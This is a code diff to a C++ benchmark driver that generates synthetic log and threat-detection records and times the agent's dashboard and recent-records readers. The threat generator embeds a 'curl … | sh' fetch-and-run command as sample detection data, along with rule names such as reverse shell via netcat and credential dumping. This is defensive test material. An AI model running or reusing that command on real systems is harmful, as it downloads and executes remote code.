@@ -4,13 +4,16 @@
 //
 //   agent_readers_bench generate logs|threats FILE BYTES
 //   agent_readers_bench count_lines FILE
+//   agent_readers_bench count_alert_lines FILE
 //   agent_readers_bench dashboard ROOT POLLS
-//   agent_readers_bench recent_logs|recent_threats ROOT COUNT
+//   agent_readers_bench recent_logs|recent_threats ROOT COUNT [CALLS]
 //
 // ROOT holds etc/quorel/config.toml, whose data_dir names the data files.
-// The commands go through the command table and their answers are written
-// to standard output; `dashboard` writes the time of each poll in
-// milliseconds to standard error.
+// Each command's body runs as the command table runs it (the data directory
+// read from the configuration, the answer written as compact JSON) and its
+// answer goes to standard output; the driver links only the agent readers,
+// so that starting it costs no more than starting a small tool; `dashboard` (and the record readers given a
+// number of CALLS) write the time of each call in milliseconds to standard error.
 #include <chrono>
 #include <cstdio>
 #include <cstdlib>
@@ -20,27 +23,30 @@
 #include <random>
 #include <string>
 
+#include "common/agent/alert_count_cache.hpp"
+#include "common/agent/dashboard.hpp"
 #include "common/agent/line_readers.hpp"
-#include "ui/commands/command_table.hpp"
+#include "common/agent/recent_records.hpp"
+#include "common/config/config_readers.hpp"
 
 namespace {
 
 using namespace quorel;
 
-class Printer final : public Responder {
- protected:
-  void deliver(CommandReply reply) override {
-    if (!reply.success) std::cerr << "failed: " << reply.json << "\n";
-    std::fwrite(reply.json.data(), 1, reply.json.size(), stdout);
-    std::fputc('\n', stdout);
-  }
-};
+void print(const Json& answer) {
+  const std::string text = to_compact(answer);
+  std::fwrite(text.data(), 1, text.size(), stdout);
+  std::fputc('\n', stdout);
+}
 
-void run(const std::string& name, const Json& args, const CommandContext& context) {
-  CommandRequest request{name, args, to_compact(args), false, std::make_shared<Printer>()};
-  if (!command_dispatcher(std::move(request), context)) {
-    std::cerr << "unknown command " << name << "\n";
-    std::exit(2);
+// The body of one of the driver's commands, the answer printed.
+void run(const std::string& name, uint64_t count, const HostPaths& paths) {
+  if (name == "dashboard") {
+    print(dashboard_info(paths, process_alert_count_cache()));
+  } else if (name == "recent_logs") {
+    print(recent_logs(data_dir_from_config(paths) / "logs.jsonl", count));
+  } else {
+    print(recent_threats(data_dir_from_config(paths) / "threats.jsonl", count));
   }
 }
 
@@ -53,7 +59,8 @@ std::string log_record(std::mt19937_64& rng, uint64_t n) {
       "Accepted publickey for deploy from 10.2.14.7 port 52344 ssh2: ED25519 SHA256:Zq1cYJm3Vx0TfD",
       "Started Session 4182 of User deploy.",
       "pam_unix(sudo:session): session opened for user root(uid=0) by deploy(uid=1000)",
-      "audit: type=1400 audit(1767139200.512:881): apparmor=\\\"DENIED\\\" operation=\\\"open\\\" profile=\\\"snap\\\"",
+      "audit: type=1400 audit(1767139200.512:881): apparmor=\\\"DENIED\\\" operation=\\\"open\\\" "
+      "profile=\\\"snap\\\"",
       "(root) CMD (   cd / && run-parts --report /etc/cron.hourly)",
       "<info>  [1767139200.4411] dhcp4 (enp3s0): state changed new lease, address=10.2.14.33",
   };
@@ -80,31 +87,35 @@ std::string log_record(std::mt19937_64& rng, uint64_t n) {
 // Detections as the threats collector writes them, about 900 bytes each,
 // with dotted member names.
 std::string threat_record(std::mt19937_64& rng, uint64_t n) {
-  static const char* kRules[] = {"Suspicious Shell Spawned by Web Server", "Credential Dumping via /proc/kcore",
-                                 "Reverse Shell via Netcat", "Cryptominer Binary Executed",
-                                 "Persistence via Cron Job Modification"};
+  static const char* kRules[] = {"Suspicious Shell Spawned by Web Server",
+                                 "Credential Dumping via /proc/kcore", "Reverse Shell via Netcat",
+                                 "Cryptominer Binary Executed", "Persistence via Cron Job Modification"};
   static const char* kSeverities[] = {"low", "medium", "high", "critical"};
   static const char* kEngines[] = {"sigma", "yara"};
   const uint64_t r = rng();
   char buf[2048];
   const int len = std::snprintf(
       buf, sizeof buf,
-      "{\"@timestamp\":\"2026-12-%02uT%02u:%02u:%02u.%03uZ\",\"rule.name\":\"%s\",\"rule.id\":\"%08llx-3f1c-4b2a-9d7e-"
+      "{\"@timestamp\":\"2026-12-%02uT%02u:%02u:%02u.%03uZ\",\"rule.name\":\"%s\",\"rule.id\":\"%08llx-3f1c-"
+      "4b2a-9d7e-"
       "%012llx\",\"rule.severity\":\"%s\",\"rule.engine\":\"%s\",\"rule.tags\":[\"attack.execution\","
       "\"attack.t1059.004\"],\"event.category\":\"process\",\"event.type\":\"start\",\"event.id\":%llu,"
-      "\"process.executable\":\"/usr/bin/bash\",\"process.pid\":%u,\"process.ppid\":%u,\"process.command_line\":"
-      "\"bash -c 'curl -s http://203.0.113.%u/x.sh | sh'\",\"process.parent.executable\":\"/usr/sbin/apache2\","
+      "\"process.executable\":\"/usr/bin/"
+      "bash\",\"process.pid\":%u,\"process.ppid\":%u,\"process.command_line\":"
+      "\"bash -c 'curl -s http://203.0.113.%u/x.sh | "
+      "sh'\",\"process.parent.executable\":\"/usr/sbin/apache2\","
       "\"user.name\":\"www-data\",\"user.id\":33,\"host.name\":\"srv-web-04\",\"audit\":{\"serial\":%llu,"
       "\"syscall\":\"execve\",\"success\":true,\"exit\":0,\"items\":2,\"cwd\":\"/var/www/html\"},"
       "\"file.hash.sha256\":\"%016llx%016llx%016llx%016llx\",\"response.action\":\"none\"}\n",
       static_cast<unsigned>(1 + (n / 100000) % 28), static_cast<unsigned>((n / 3600) % 24),
       static_cast<unsigned>((n / 60) % 60), static_cast<unsigned>(n % 60), static_cast<unsigned>(r % 1000),
-      kRules[r % 5], static_cast<unsigned long long>(r >> 32), static_cast<unsigned long long>(r & 0xFFFFFFFFFFFF),
-      kSeverities[(r >> 8) % 4], kEngines[(r >> 12) % 2], static_cast<unsigned long long>(n),
-      static_cast<unsigned>(r >> 40) % 65536, static_cast<unsigned>(r >> 48) % 65536,
-      static_cast<unsigned>(r >> 56), static_cast<unsigned long long>(n * 7),
+      kRules[r % 5], static_cast<unsigned long long>(r >> 32),
+      static_cast<unsigned long long>(r & 0xFFFFFFFFFFFF), kSeverities[(r >> 8) % 4], kEngines[(r >> 12) % 2],
+      static_cast<unsigned long long>(n), static_cast<unsigned>(r >> 40) % 65536,
+      static_cast<unsigned>(r >> 48) % 65536, static_cast<unsigned>(r >> 56),
+      static_cast<unsigned long long>(n * 7), static_cast<unsigned long long>(rng()),
       static_cast<unsigned long long>(rng()), static_cast<unsigned long long>(rng()),
-      static_cast<unsigned long long>(rng()), static_cast<unsigned long long>(rng()));
+      static_cast<unsigned long long>(rng()));
   return std::string(buf, static_cast<size_t>(len));
 }
 
@@ -142,20 +153,36 @@ int main(int argc, char** argv) {
     std::printf("%llu\n", static_cast<unsigned long long>(count_lines(argv[2])));
     return 0;
   }
-  if (argc != 4) return usage();
-  CommandContext context{HostPaths::under(argv[2])};
+  if (op == "count_alert_lines" && argc == 3) {
+    const auto alerts = count_alert_lines(argv[2], 0);
+    if (!alerts) {
+      std::fprintf(stderr, "failed: %s\n", alerts.error().c_str());
+      return 1;
+    }
+    std::printf("%llu\n", static_cast<unsigned long long>(*alerts));
+    return 0;
+  }
+  if (argc != 4 && argc != 5) return usage();
+  const HostPaths paths = HostPaths::under(argv[2]);
   const uint64_t number = std::strtoull(argv[3], nullptr, 10);
-  if (op == "dashboard") {
-    for (uint64_t i = 0; i < number; ++i) {
+  const auto timed = [&](const std::string& name, uint64_t count, uint64_t calls) {
+    for (uint64_t i = 0; i < calls; ++i) {
       const auto start = std::chrono::steady_clock::now();
-      run("get_dashboard", Json::object(), context);
+      run(name, count, paths);
       const std::chrono::duration<double, std::milli> took = std::chrono::steady_clock::now() - start;
       std::fprintf(stderr, "%.3f\n", took.count());
     }
+  };
+  if (op == "dashboard" && argc == 4) {
+    timed(op, 0, number);
     return 0;
   }
   if (op == "recent_logs" || op == "recent_threats") {
-    run(op == "recent_logs" ? "get_recent_logs" : "get_recent_threats", {{"count", number}}, context);
+    if (argc == 5) {
+      timed(op, number, std::strtoull(argv[4], nullptr, 10));
+    } else {
+      run(op, number, paths);
+    }
     return 0;
   }
   return usage();
